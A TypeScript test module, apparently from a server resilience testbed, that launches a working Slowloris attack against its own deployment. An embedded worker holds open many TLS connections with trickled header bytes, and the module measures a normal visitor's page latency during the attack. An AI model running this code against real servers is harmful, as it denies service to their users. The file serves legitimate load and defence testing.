import { Worker } from 'node:worker_threads';
import type { Deployment } from '../../testbed/deployment';
import { APP_NAME } from '../../testbed/https';
import { ms, percentile, sleep, SLOWLORIS, visitorPages } from './support';

/**
 * Slowloris: each connection finishes TLS, starts a request and sends one more header
 * byte every 10 s; when nginx drops it, it connects again. From the addresses given.
 */
const SLOWLORIS_ATTACK = `
const { parentPort, workerData } = require('node:worker_threads');
const { connect } = require('node:tls');
let open = 0, made = 0, stop = false;
const sockets = new Set();
function one(i) {
  if (stop) return;
  const socket = connect({ host: workerData.address, port: 443, servername: workerData.name, rejectUnauthorized: false,
    localAddress: workerData.from[i % workerData.from.length] });
  sockets.add(socket);
  let timer;
  socket.once('secureConnect', () => {
    open++; made++;
    socket.write('GET / HTTP/1.1\\r\\nHost: ' + workerData.name + '\\r\\n');
    timer = setInterval(() => socket.write('X'), 10000);
  });
  socket.on('error', () => {});
  socket.on('close', () => {
    sockets.delete(socket);
    if (timer) { clearInterval(timer); open--; }
    setTimeout(() => one(i), 100);
  });
}
for (let i = 0; i < workerData.count; i++) one(i);
const report = setInterval(() => parentPort.postMessage({ open, made }), 200);
parentPort.on('message', () => {
  stop = true;
  clearInterval(report);
  parentPort.postMessage({ open, made });
  for (const socket of sockets) socket.destroy();
  setTimeout(() => process.exit(0), 200);
});
`;

export async function slowloris(deployment: Deployment, from: readonly string[]): Promise<void> {
  const address = deployment.server.address;
  // The attack in a thread of its own, so that its handshakes do not slow the visitor's clock.
  const attack = new Worker(SLOWLORIS_ATTACK, {
    eval: true,
    workerData: { count: SLOWLORIS, name: APP_NAME, address, from },
  });
  let open = 0;
  let made = 0;
  attack.on('message', (counts: { open: number; made: number }) => ({ open, made } = counts));
  await sleep(5000);
  let peak = 0;
  const sampler = setInterval(() => (peak = Math.max(peak, open)), 100);
  const { latencies, failed } = await visitorPages(address, 30);
  clearInterval(sampler);
  attack.postMessage('stop');
  await new Promise((resolve) => attack.once('exit', resolve));
  console.log(
    `## Slowloris: ${SLOWLORIS} connections from ${from.length} addresses, a header byte every 10 s, for 30 s\n`,
  );
  console.log('| figure | value |\n|---|---|');
  console.log(`| attack connections open at the peak / made in all | ${peak} / ${made} |`);
  console.log(
    `| a normal visitor's page, fresh TLS each time | p50 ${ms(percentile(latencies, 50))}, p99 ${ms(percentile(latencies, 99))}, ${failed} of ${latencies.length + failed} failed |\n`,
  );
}
